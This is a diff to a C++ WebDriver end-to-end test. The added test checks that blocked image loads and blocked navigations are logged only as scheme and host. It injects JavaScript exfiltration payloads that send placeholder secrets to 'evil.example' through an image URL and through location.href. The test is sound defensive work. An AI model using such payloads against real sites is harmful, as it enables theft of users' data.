@@ -2,6 +2,7 @@
 // WebKitWebDriver (needs scripts/run-tests). ctest runs each test in its own process, so each
 // starts on a profile of its own.
 #include <chrono>
+#include <filesystem>
 #include <string>
 #include <thread>
 
@@ -118,7 +119,37 @@ TEST_F(InterfaceEndToEnd, NoResourceIsBlockedOnAnyScreenAndABlockedOneIsLogged) 
     std::this_thread::sleep_for(50ms);
     log = profile_log();
   }
-  EXPECT_NE(log.find("content security policy blocked http://127.0.0.1:9/x.png (img-src)"), std::string::npos) << log;
+  EXPECT_NE(log.find("content security policy blocked http://127.0.0.1 (img-src)"), std::string::npos) << log;
+}
+
+// What a reply was made to leak may sit in the path or query of an address the page is
+// refused: the logs name such an address only by its scheme and host.
+TEST_F(InterfaceEndToEnd, BlockedAddressesReachTheLogsOnlyAsSchemeAndHost) {
+  const std::filesystem::path logs = root_ / "logs";
+  const auto all_logs = [&] {
+    std::string text;
+    for (const auto& entry : std::filesystem::directory_iterator(logs)) text += read_file(entry.path());
+    return text;
+  };
+  const auto wait_for_line = [&](const std::string& line) {
+    std::string text;
+    for (int tries = 0; tries < 600 && text.find(line) == std::string::npos; ++tries) {
+      std::this_thread::sleep_for(50ms);
+      text = all_logs();
+    }
+    return text.find(line) != std::string::npos;
+  };
+  reload("onboarding");
+  session_->execute(
+      "const img = new Image(); img.src = 'https://evil.example/leak?d=SECRET-IMAGE'; document.body.append(img);"
+      "return null");
+  EXPECT_TRUE(wait_for_line("content security policy blocked https://evil.example (img-src)")) << all_logs();
+  session_->execute("location.href = 'https://evil.example/leak?d=SECRET-NAVIGATION'; return null");
+  EXPECT_TRUE(wait_for_line("navigation refused: https://evil.example\n")) << all_logs();
+  EXPECT_EQ(session_->get("/url"), "orvek://localhost/index.html");
+
+  const std::string text = all_logs();
+  for (const char* leaked : {"SECRET", "leak?", "/leak"}) EXPECT_EQ(text.find(leaked), std::string::npos) << leaked;
 }
 
 }  // namespace
